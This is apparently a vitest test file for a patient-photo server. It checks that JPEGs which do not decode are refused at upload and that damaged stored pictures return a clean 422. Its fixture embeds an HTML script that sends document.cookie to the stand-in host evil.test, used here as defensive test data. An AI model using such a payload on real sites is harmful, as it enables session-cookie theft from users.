// Pictures whose headers read well but whose image data does not decode: refused at upload, and a
// clean 4xx (never a 500) for one already stored, on each store.
import { Writable } from 'node:stream';
import { RENDITIONS_PREFIX } from '@ozmeri/protocol/constants';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { account, cameraJpeg, patientWithSession, startServer, type TestServer } from './helpers.ts';
import { storeKinds } from './setup/s3.ts';

/** A baseline JPEG whose scan data was replaced by an HTML text: 396 bytes whose headers are all well-formed. */
async function htmlScanJpeg(): Promise<Buffer> {
  const base = await sharp({ create: { width: 16, height: 16, channels: 3, background: '#808080' } })
    .jpeg({ quality: 50 })
    .toBuffer();
  const sos = base.indexOf(Buffer.from([0xff, 0xda]));
  const head = base.subarray(0, sos + 2 + base.readUInt16BE(sos + 2));
  const html = '<html><body><script>document.location="https://evil.test/?c="+document.cookie</script></body></html>';
  return Buffer.concat([
    head,
    Buffer.from(html.padEnd(Math.max(html.length, 396 - head.length - 2), ' ')),
    Buffer.from([0xff, 0xd9]),
  ]);
}

const { kinds } = storeKinds('undecodable');

describe.each(kinds)('undecodable pictures on %s', (_kind, storage) => {
  let s: TestServer;
  let me: Awaited<ReturnType<typeof account>>;
  let paciente: number;
  let sesion: number;
  const logged: { msg?: string; name?: string; level?: number }[] = [];
  beforeAll(async () => {
    const logStream = new Writable({
      write(line, _enc, done) {
        for (const text of String(line).split('\n').filter(Boolean))
          logged.push(JSON.parse(text) as (typeof logged)[number]);
        done();
      },
    });
    s = await startServer({ storage: storage() }, { logStream });
    me = await account(s);
    ({
      paciente: { id: paciente },
      sesion: { id: sesion },
    } = await patientWithSession(s, me));
  });
  afterAll(() => s?.close());

  it('refuses at upload, with 400 and a Spanish text, a picture whose image data does not decode, and keeps nothing', async () => {
    const fixture = await htmlScanJpeg();
    expect(fixture.length).toBe(396);
    // its headers read as a picture: only decoding it tells
    expect(await sharp(fixture).metadata()).toMatchObject({ format: 'jpeg', width: 16, height: 16 });
    // what the upload could leave behind: rows, pictures and copies, in whichever store
    const state = async () =>
      JSON.stringify([
        await s.app.db.selectFrom('foto').selectAll().execute(),
        await s.app.stores.fotos.list(),
        ...(await Promise.all(s.app.stores.renditions.stores().map((c) => c.list()))),
      ]);
    const before = await state();
    const r = await s.upload({ sesion: String(sesion), tipo: '1' }, fixture, me.token);
    expect(r.status).toBe(400);
    expect(r.body).toEqual({
      message: 'The picture does not decode: its image data is damaged or incomplete',
      error: 'La imagen está dañada o incompleta y no se puede abrir.',
    });
    expect(await state()).toBe(before);
  });

  it('makes the smallest copy of an accepted upload at once', async () => {
    const r = await s.upload({ sesion: String(sesion), tipo: '1' }, await cameraJpeg(400), me.token);
    expect(r.status).toBe(200);
    const { image } = r.body as { image: string };
    const copy = await fetch(`${s.origin}${RENDITIONS_PREFIX}/160/${image}`, {
      headers: { authorization: `Bearer ${me.token}` },
    });
    expect(copy.status).toBe(200);
    const kept = await s.app.stores.renditions.stores()[0].read(image);
    expect(kept?.equals(Buffer.from(await copy.arrayBuffer()))).toBe(true);
    expect((await sharp(kept!).metadata()).width).toBe(160);
  });

  it('answers a stored picture that does not decode with a clean 422 and a logged warning, for copies and the earlier photo', async () => {
    // an earlier session's photo whose file was damaged after it was stored
    const r = await s.upload({ sesion: String(sesion), tipo: '2' }, await cameraJpeg(300), me.token);
    expect(r.status).toBe(200);
    const { image } = r.body as { image: string };
    await s.app.stores.fotos.put(image, await htmlScanJpeg());
    // the copy made at upload is gone too, as after the sweep or a restore
    for (const copies of s.app.stores.renditions.stores()) await copies.remove(image);
    const later = (await s.post('sesiones/new', { paciente }, me.token)).body as { id: number };

    const damaged = {
      message: 'The stored picture cannot be decoded',
      error: 'La imagen guardada está dañada y no se puede mostrar.',
    };
    for (const path of [
      `${RENDITIONS_PREFIX}/160/${image}`,
      `${RENDITIONS_PREFIX}/640/${image}`,
      `fotos/${later.id}/anterior/2`,
      `fotos/${later.id}/anterior/2?width=320`,
    ]) {
      const before = logged.length;
      const a = await s.get(path, me.token);
      expect([path, a.status, a.body]).toEqual([path, 422, damaged]);
      expect(logged.slice(before)).toContainEqual(
        expect.objectContaining({ level: 40, msg: 'a stored picture does not decode', name: image }),
      );
    }
  });
});
